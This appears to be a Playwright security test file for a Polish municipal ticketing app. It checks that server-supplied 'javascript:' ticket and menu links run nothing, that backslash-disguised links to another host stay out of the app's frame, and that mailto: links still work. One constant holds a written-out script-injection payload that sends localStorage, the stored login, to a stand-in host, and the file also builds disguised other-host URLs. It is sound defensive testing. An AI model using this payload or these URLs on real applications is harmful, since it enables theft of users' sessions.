import { readFileSync } from 'node:fs';
import { join } from 'node:path';

import { expect, type Page, test } from '@playwright/test';

import { kolkiemDo } from './pomocnicze/gesty';
import { zaloguj } from './pomocnicze/logowanie';
import { wSpoczynku } from './pomocnicze/spoczynek';
import { ADRES_TENANTA, tenant } from './tenant';

// An address that leaves the app goes out only as http(s): a "javascript:" ticket link or outside
// menu link from the server runs nothing in the app's page and ends in the failure toast.
const fixtury = join(__dirname, '..', 'tools', 'tenant', 'fixtures');
const konfiguracja = JSON.parse(readFileSync(join(fixtury, 'akcje', 'POBIERZ_KONFIGURACJE_APLIKACJI_MOBILNEJ.json'), 'utf8'));
const { hashJana } = JSON.parse(readFileSync(join(fixtury, 'wspolne', 'rodzina_kowalskich.json'), 'utf8')) as { hashJana: string };
const AKCJA_RODZINY = 'WYSZUKAJ_KLIENTA_I_JEGO_RODZINE_PO_HASHU';
// Had it run, the page would carry the mark and the stored login would have gone to another host.
const SKRYPT =
  "javascript:window.__uruchomiono=1;fetch('http://localhost:" +
  new URL(ADRES_TENANTA).port +
  "/skradzione?k='+encodeURIComponent(JSON.stringify(localStorage)))";

const toast = (page: Page) => page.locator('[data-testid^="MsgToast"]').last();

test.beforeEach(async () => {
  await tenant.reset();
});

test.use({ locale: 'pl-PL' });

async function nicNieUruchomiono(page: Page, karty: Page[]) {
  expect(await page.evaluate(() => (window as unknown as { __uruchomiono?: number }).__uruchomiono)).toBeUndefined();
  expect(karty).toEqual([]);
  // Nothing reached the tenant from the script (the stolen-data request would be a file request).
  expect((await tenant.requests()).filter((z) => z.path.includes('skradzione'))).toEqual([]);
}

/** Jan's family as the tenant serves it, with the monthly ticket's outside link set to `link`. */
async function rodzinaZLinkiemBiletu(link: string): Promise<unknown> {
  const odp = await fetch(`${ADRES_TENANTA}/kartyMobileEndpoint.xrpage?action=${AKCJA_RODZINY}&hash=${hashJana}`);
  const rodzina: unknown = await odp.json();
  let ustawiono = false;
  const przejdz = (w: unknown): void => {
    if (Array.isArray(w)) return w.forEach(przejdz);
    if (w === null || typeof w !== 'object') return;
    const o = w as Record<string, unknown>;
    if (o.nazwa === 'Bilet 30-dniowy normalny' && 'typ' in o) {
      o.linkZewnetrznyDoBiletu = link;
      ustawiono = true;
    }
    Object.values(o).forEach(przejdz);
  };
  przejdz(rodzina);
  expect(ustawiono).toBe(true);
  return rodzina;
}

test('a ticket whose outside link is javascript: runs nothing and shows the PDF failure toast', async ({ page }) => {
  await tenant.override(AKCJA_RODZINY, { json: await rodzinaZLinkiemBiletu(SKRYPT) });
  const karty: Page[] = [];
  page.on('popup', (p) => karty.push(p));
  await zaloguj(page);
  await page.getByTestId('BiletKafelButton').filter({ hasText: 'Bilet 30-dniowy normalny' }).first().click();
  const arkusz = page.getByTestId('SzczegolyBiletu');
  const przycisk = arkusz.getByTestId('SzczegolyBiletuPdfButton');
  await expect(przycisk).toBeAttached();
  // The button sits low in the sheet: once it has slid in, the resident scrolls to it with the wheel.
  await wSpoczynku(page, arkusz);
  await kolkiemDo(page, arkusz.getByTestId('SzczegolyBiletuTresc'), przycisk);
  await expect(przycisk).toBeInViewport();
  await przycisk.click();
  await expect(toast(page)).toContainText('Nie udało się otworzyć biletu w PDF');
  await nicNieUruchomiono(page, karty);
  // The app is still where it was.
  await expect(page.getByTestId('SzczegolyBiletu')).toBeVisible();
});

test('a javascript: outside menu link runs nothing and shows the failure toast', async ({ page }) => {
  await tenant.override('POBIERZ_KONFIGURACJE_APLIKACJI_MOBILNEJ', {
    json: {
      ...konfiguracja,
      dynamiczneLinki: konfiguracja.dynamiczneLinki.map((l: { kluczPozycji: string }) =>
        l.kluczPozycji === 'stronaProgramu' ? { ...l, link: SKRYPT } : l,
      ),
    },
  });
  const karty: Page[] = [];
  page.on('popup', (p) => karty.push(p));
  await zaloguj(page);
  const adresAplikacji = page.url();
  const menuGorne = page.getByTestId('MenuGorneMenuButton');
  if ((await menuGorne.count()) > 0 && (await menuGorne.isVisible())) await menuGorne.click();
  else await page.getByTestId('BelkaGornaMenuButton').click();
  const wiersz = page.getByTestId('LeweMenuStronaProgramuButton');
  await expect(wiersz).toBeInViewport();
  await wiersz.click();
  await expect(toast(page)).toContainText('Niepowodzenie, spróbuj ponownie');
  await nicNieUruchomiono(page, karty);
  expect(page.url()).toBe(adresAplikacji);
});

/** The configuration with the program page row set to `zmiana`. */
async function zWierszemStronyProgramu(zmiana: Record<string, unknown>) {
  await tenant.override('POBIERZ_KONFIGURACJE_APLIKACJI_MOBILNEJ', {
    json: {
      ...konfiguracja,
      dynamiczneLinki: konfiguracja.dynamiczneLinki.map((l: { kluczPozycji: string }) =>
        l.kluczPozycji === 'stronaProgramu' ? { ...l, dopiszHash: false, ...zmiana } : l,
      ),
    },
  });
}

async function stuknijStroneProgramu(page: Page) {
  const menuGorne = page.getByTestId('MenuGorneMenuButton');
  if ((await menuGorne.count()) > 0 && (await menuGorne.isVisible())) await menuGorne.click();
  else await page.getByTestId('BelkaGornaMenuButton').click();
  const wiersz = page.getByTestId('LeweMenuStronaProgramuButton');
  await expect(wiersz).toBeInViewport();
  await wiersz.click();
}

// "\\host:port\page" is another host to a browser (backslashes as slashes, the page's scheme): in
// the app's frame it would stand under the app's bar. The host here is the tenant by another name.
const OBCY = `localhost:${new URL(ADRES_TENANTA).port}`;

for (const [adres, opis] of [
  ['\\\\' + OBCY + '\\obca-strona', 'backslashes'],
  ['/\\' + OBCY + '/obca-strona', 'a slash and a backslash'],
]) {
test(`an in-app menu link to another host written with ${opis} loads nothing in the frame and nothing reaches that host`, async ({ page }) => {
  await zWierszemStronyProgramu({ mode: 'WEWNETRZNY', link: adres });
  const obce: string[] = [];
  page.on('request', (z) => {
    if (z.url().includes('obca-strona')) obce.push(z.url());
  });
  const karty: Page[] = [];
  page.on('popup', (p) => karty.push(p));
  await zaloguj(page);
  await stuknijStroneProgramu(page);
  const ramka = page.locator('[data-testid="UniwersalnyWebWidokStronaRamka"]');
  await expect(ramka).toHaveAttribute('src', 'about:blank');
  // The frame has finished its (empty) page: nothing else is on its way.
  await expect.poll(() => ramka.evaluate((f: HTMLIFrameElement) => f.contentDocument?.readyState)).toBe('complete');
  // The empty page ends the loading cover: no spinner stands in place of the refused page.
  await expect(page.getByTestId('UniwersalnyWebWidokStronaLoaderView')).toHaveCount(0);
  expect(obce).toEqual([]);
  expect(karty).toEqual([]);
  expect((await tenant.requests()).filter((z) => z.path.includes('obca-strona'))).toEqual([]);
});
}

test('an in-app menu link to another host keeps it out of the frame: it opens in a tab of its own', async ({ page }) => {
  const obcyAdres = `http://${OBCY}/obca-strona.xrpage`;
  await zWierszemStronyProgramu({ mode: 'WEWNETRZNY', link: obcyAdres });
  await zaloguj(page);
  const karta = page.waitForEvent('popup');
  await stuknijStroneProgramu(page);
  await expect(page.locator('[data-testid="UniwersalnyWebWidokStronaRamka"]')).toHaveAttribute('src', 'about:blank');
  expect((await karta).url()).toContain(obcyAdres);
});

test('an outside menu link to a mailto: address goes to the mail handler, with no failure toast', async ({ page }) => {
  await zWierszemStronyProgramu({ mode: 'ZEWNETRZNY', link: 'mailto:urzad@gmina.example' });
  await zaloguj(page);
  const adresAplikacji = page.url();
  await stuknijStroneProgramu(page);
  // The toast of a refused link comes before the menu closes.
  await expect(page.getByTestId('LeweMenuView')).toBeHidden();
  await expect(page.locator('[data-testid^="MsgToast"]').filter({ hasText: 'Niepowodzenie, spróbuj ponownie' })).toHaveCount(0);
  expect(page.url()).toBe(adresAplikacji);
});
